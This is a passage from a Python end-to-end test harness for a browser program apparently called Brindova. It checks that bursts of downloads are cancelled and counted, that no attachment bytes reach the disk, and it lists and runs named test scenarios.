        """Waits for a burst's count line: it must follow the burst's last
        request by the quiet gap, with nothing else from the page to carry
        it, and come before any request for the path `not_before`."""
        paths = {urllib.parse.urlparse(url).path for url in urls}
        last_request = {"at": time.time(), "seen": 0}

        def counted():
            seen = sum(1 for path in list(server.requests) + list(cross.requests) if path in paths)
            if seen != last_request["seen"]:
                last_request.update(at=time.time(), seen=seen)
            return count_line in cancellation_lines()
        try:
            wait_for(what, counted, 40, 0.1)
        except Failure as failure:
            raise Failure(f"{failure}; stderr has {cancellation_lines()}")
        delay = time.time() - last_request["at"]
        print(f"downloads: {what} came {delay:.1f} s after the burst's last request")
        if not 3.5 <= delay <= 9.0 or (not_before and not_before in server.requests):
            raise Failure(f"{what} came {delay:.1f} s after the burst"
                          f"{', after a later download' if not_before in server.requests else ''}")

    held_back = f"Download cancelado na janela 1 (e mais {in_burst_count - 1} vezes)"
    wait_for_count("the first burst's count", held_back, in_burst, not_before="/dl/late")
    late_count = "Download cancelado na janela 1 (e mais 1 vez)"
    wait_for_count("the late burst's count", late_count, late)
    # Each burst: its first download named, the others counted.
    lines = cancellation_lines()
    if len(lines) != 4 or lines[1] != held_back or lines[0].split(": ", 1)[1] not in in_burst or \
            lines[2] != f"Download cancelado na janela 1: {late[0]}" or lines[3] != late_count:
        raise Failure(f"expected one named download, '{held_back}', the first late one and "
                      f"'{late_count}', got {lines}")
    missing = {urllib.parse.urlparse(url).path for url in in_burst} - set(server.requests) - set(cross.requests)
    if missing:
        raise Failure(f"the page did not fetch {missing}")
    wait_for("the page to live on after its own navigation to an attachment",
             lambda: any("alive" in report for report in list(server.reports)), 20, 0.3)

    def big_stopped():
        sent = server.sent.get("/dl/big", 0)
        time.sleep(1.0)
        return server.sent.get("/dl/big", 0) == sent
    wait_for("the large attachment's transfer to stop", big_stopped, 30, 0.1)
    sent = server.sent.get("/dl/big", 0)
    print(f"downloads: {in_burst_count + 1} cancelled, {sent} bytes of the {BIG_ATTACHMENT}-byte body sent")
    if sent >= BIG_ATTACHMENT // 8:
        raise Failure(f"{sent} bytes of the large attachment were fetched")
    if program.close() != 0:
        raise Failure("the program did not end with status 0")

    after = tree_state(home)
    if after != before:
        changed = sorted(k for k in before.keys() | after.keys() if before.get(k) != after.get(k))
        raise Failure(f"the home folder changed: {changed}")
    landed = files_holding(ctx.root, b"BRINDOVA-ATTACHMENT/", skip={program.stderr_path})
    if landed:
        raise Failure(f"attachment bytes were written to {landed}")
    # Pop-up links and downloads share one way to the system browser.
    if os.path.exists(opened):
        with open(opened) as recorded:
            stray = set(recorded.read().split()) - in_burst - set(late)
        if stray:
            raise Failure(f"the system browser got addresses no download named: {stray}")


SCENARIOS = {
    "sandbox_off_without_bwrap": scenario_sandbox_off_without_bwrap,
    "grid_and_shortcuts": scenario_grid_and_shortcuts,
    "saved_login": scenario_saved_login,
    "later_login_replaces_question": scenario_later_login_replaces_question,
    "popup_to_default_browser": scenario_popup_to_default_browser,
    "link_flood": scenario_link_flood,
    "hostile_links_keep_stderr_clean": scenario_hostile_links_keep_stderr_clean,
    "page_posts_no_shortcuts": scenario_page_posts_no_shortcuts,
    "close_saves_addresses": scenario_close_saves_addresses,
    "silent_page": scenario_silent_page,
    "unusable_profile_folder": scenario_unusable_profile_folder,
    "page_process_killed_comes_back": scenario_page_process_killed_comes_back,
    "stale_session_bus": scenario_stale_session_bus,
    "no_helper_outlives": scenario_no_helper_outlives,
    "minimised_draws_nothing": scenario_minimised_draws_nothing,
    "minimised_pages_keep_pace": scenario_minimised_pages_keep_pace,
    "frame_in_eco_grid": scenario_frame_in_eco_grid,
    "offline_error_page": scenario_offline_error_page,
    "hostile_page_gets_and_plants_no_login": scenario_hostile_page_gets_and_plants_no_login,
    "downloads_write_nothing": scenario_downloads_write_nothing,
}


class Context:
    pass


def main():
    parser = argparse.ArgumentParser()
    parser.add_argument("--exe", required=True)
    parser.add_argument("--keep", action="store_true", help="keep the temporary folder")
    parser.add_argument("scenario", choices=sorted(SCENARIOS))
    args = parser.parse_args()
    if not os.environ.get("DISPLAY"):
        print("needs an X display: run under xvfb-run -a", file=sys.stderr)
        return 1

    root = tempfile.mkdtemp(prefix=f"brindova-e2e-{args.scenario}-")
    ctx = Context()
    ctx.root = root
    ctx.server = PageServer()
    ctx.servers = [ctx.server]
    ctx.display = Display(root)
    ctx.program = Program(os.path.abspath(args.exe), root, ctx.display)
    ctx.screen = Screen(ctx.display, ctx.program)
    ok = False
    try:
        SCENARIOS[args.scenario](ctx)
        ok = True
    except Failure as failure:
        print(f"FAILED {args.scenario}: {failure}", file=sys.stderr)
    finally:
        ctx.program.kill()
        for server in ctx.servers:
            server.close()
        stderr = ctx.program.stderr_text() if os.path.exists(ctx.program.stderr_path) else ""
        if stderr.strip():
            print("--- program stderr ---\n" + stderr, file=sys.stderr)
        if ok and not args.keep:
            shutil.rmtree(root, ignore_errors=True)
        else:
            print(f"artefacts (screenshots, data folders) kept in {root}", file=sys.stderr)
    return 0 if ok else 1


if __name__ == "__main__":
    sys.exit(main())
